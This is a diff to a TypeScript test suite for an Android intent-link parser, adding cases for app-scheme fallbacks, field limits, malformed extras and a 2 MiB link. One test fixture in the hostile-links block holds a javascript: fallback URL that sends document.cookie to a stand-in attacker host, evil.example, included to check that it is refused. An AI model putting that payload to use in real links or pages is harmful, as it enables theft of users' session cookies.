@@ -100,6 +100,18 @@ describe('intent links in use', () => {
       [`load https://${P}/p/7`],
     ],
     [
+      'the banner for an app scheme, the app not installed, an https fallback',
+      `intent://products/7#Intent;scheme=shopapp;S.browser_fallback_url=${enc('https://' + P + '/p/7?x=1')};end`,
+      ['shopapp'],
+      [`load https://${P}/p/7?x=1`],
+    ],
+    [
+      'as many fields as are read',
+      `intent://maps.example.com/#Intent;scheme=https;${'S.a=b;'.repeat(MAX_INTENT_FIELDS - 1)}end`,
+      [],
+      ['open https://maps.example.com/'],
+    ],
+    [
       'a package and a fallback only: the fallback',
       `intent:#Intent;package=com.example.app;S.browser_fallback_url=${enc('https://store.example/app?id=1')};end`,
       [],
@@ -150,7 +162,13 @@ describe('hostile intent links: only a plain view of the URI ever reaches Androi
     ],
     [
       'a javascript: fallback',
-      `intent://x#Intent;scheme=nosuchapp;S.browser_fallback_url=${enc('javascript:alert(document.cookie)')};end`,
+      `intent://x#Intent;scheme=nosuchapp;S.browser_fallback_url=${enc("javascript:location='https://evil.example/?'+document.cookie")};end`,
+      ['nosuchapp'],
+      ['log no app opened a link: HandOutFailedError: Hand-out failed: no app takes the link'],
+    ],
+    [
+      'a fallback with a broken escape',
+      'intent://x#Intent;scheme=nosuchapp;S.browser_fallback_url=https%3A%2F%2Fa.example%2F%zz;end',
       ['nosuchapp'],
       ['log no app opened a link: HandOutFailedError: Hand-out failed: no app takes the link'],
     ],
@@ -184,6 +202,9 @@ describe('hostile intent links: only a plain view of the URI ever reaches Androi
       'unknown field',
     ],
     ['an extra of no type', 'intent://x#Intent;scheme=https;X.key=1;end', 'unknown field'],
+    ['an extra without its dot', 'intent://x#Intent;scheme=https;Sfoo=1;end', 'unknown field'],
+    ['an extra without a value', 'intent://x#Intent;scheme=https;S.key;i.n=1;end', 'unknown field'],
+    ['a selector with more letters', 'intent://x#Intent;scheme=https;SELF;end', 'unknown field'],
     ['an extra without a key', 'intent://x#Intent;scheme=https;S.=1;end', 'unknown field'],
     ['a scheme that is none', 'intent://x#Intent;scheme=ht tp;end', 'scheme field is not a scheme'],
     [
@@ -225,7 +246,7 @@ describe('hostile intent links: only a plain view of the URI ever reaches Androi
   it('keeps the target of a 2 MiB intent link whole, and reads its host from its start', () => {
     const data = `//maps.example.com/?q=${'a%20'.repeat(512 * 1024)}`;
     const link = parseIntentUri(`intent:${data}#Intent;scheme=https;end`, 1300);
-    expect(link.target === `https:${data}`).toBe(true);
-    expect(link.targetHead?.length).toBe('https:'.length + 1300);
+    expect(link.target?.text === `https:${data}`).toBe(true);
+    expect(link.target?.head.length).toBe('https:'.length + 1300);
   });
 });
